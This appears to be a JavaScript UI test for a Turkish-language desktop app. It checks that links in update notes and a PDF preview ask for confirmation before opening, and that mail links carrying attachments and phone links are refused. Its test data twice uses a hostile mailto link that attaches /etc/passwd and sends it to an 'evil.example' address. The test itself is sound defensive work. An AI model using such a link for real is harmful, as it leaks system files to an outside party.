// Links clicked in documents of others, as a user clicks them: real X input
// on the link (xdotool), and the program's question answered through the
// accessibility tree. The desktop's handler of web, mail and phone links is
// the window's recorder, so whatever reached the opener is read back.
import assert from 'node:assert/strict';
import { onePagePdf, pdfShown, pressAt, shownElement, waitFor } from './start.mjs';

const QUESTION = 'Bu bağlantı tarayıcıda açılsın mı?';

export default (win) => {
  // Presses each link in turn and answers the question it raises: `answer`
  // is "Aç" or "Vazgeç", or null for a link the rule refuses, which raises
  // none. A refused link is pressed before the next one that asks, so that
  // question must name the later address.
  async function pressLinks(links, at) {
    const pid = win.programPid();
    // Only inside the program's question, never the page's own controls of the same name.
    const shown = (role, name) => shownElement(pid, role, name, { env: win.env, within: 'alert' });
    let refused = [];
    for (const { href, answer } of links) {
      pressAt(await at(href));
      if (!answer) {
        refused.push(href);
        continue;
      }
      await waitFor(() => shown('label', QUESTION) && shown('label', href), 20000, `the question naming ${href}`);
      for (const other of refused) assert.equal(shown('label', other), null, `no question names ${other}`);
      refused = [];
      pressAt(shown('push button', answer));
      await waitFor(() => !shown('label', QUESTION), 20000, 'the question to close');
    }
    assert.deepEqual(refused, [], 'the last link pressed asks, so that the refused ones before it were handled');
  }

  // What reached the opener, once `expected` has (the refused links were
  // pressed before the last accepted one, so they would be there by then).
  async function openedAre(expected) {
    await waitFor(() => win.urlsOpened().length >= expected.length, 20000, `the opener to get ${expected}`);
    assert.deepEqual(win.urlsOpened(), expected);
  }

  return [
    [
      'update notes: a mail link that attaches a file and a phone link reach no opener; a web link and a plain mail link open only on "Aç"',
      async () => {
        const links = [
          { href: 'mailto:a@evil.example?attach=/etc/passwd', answer: null },
          { href: 'tel:+905551112233', answer: null },
          { href: 'https://example.invalid/notlar', answer: 'Vazgeç' },
          { href: 'mailto:destek@example.invalid?subject=Merhaba', answer: 'Aç' },
        ];
        const before = win.urlsOpened();
        const notes = `Yenilikler:\n\n${links.map((l, i) => `- [bağlantı ${i + 1}](${l.href})`).join('\n')}\n`;
        await win.control('/__test/updates', { check: { updateAvailable: true, version: '9.9.9', notes } });
        await win.goto('/profile');
        await win.click('button', { text: 'Güncellemeleri denetle' });
        await win.find('.update .notes a');
        await win.screenshot('links-update-notes');
        await pressLinks(links, (href) => win.screenPoint(`.update .notes a[href="${href}"]`));
        await openedAre([...before, 'mailto:destek@example.invalid?subject=Merhaba']);
        await win.click('.update button[data-back]');
        await win.control('/__test/updates', { check: { updateAvailable: false } });
      },
    ],
    [
      'a PDF preview: its mail link that attaches a file reaches no opener; its web link opens only on "Aç", with the address shown',
      async () => {
        const links = [
          { href: 'mailto:a@evil.example?attach=/etc/passwd', answer: null, rect: [72, 600, 400, 660] },
          { href: 'https://example.invalid/belge', answer: 'Aç', rect: [72, 700, 400, 760] },
        ];
        const before = win.urlsOpened();
        const pdf = onePagePdf('Merhaba PDF', links.map(({ href, rect }) => ({ uri: href, rect })));
        const file = await (
          await win.control('/__test/storage/file', { username: 'demo', name: 'bağlantılı.pdf', contentType: 'application/pdf', base64: pdf.toString('base64') })
        ).json();
        await win.goto(`/storage/files?file=${encodeURIComponent(file.fileId)}`);
        // The page's own viewer lays the document's links over the page drawn.
        await pdfShown(win, '.pv');
        const at = (href) => win.screenPoint(`.pv .pdf__links a[href="${href}"]`);
        await pressLinks(links, at);
        await openedAre([...before, 'https://example.invalid/belge']);
        assert.equal(await win.js('return location.pathname;'), '/storage/files', 'the page stays where it was');
        await win.click('.pv .p-dialog-close-button');
      },
    ],
  ];
};
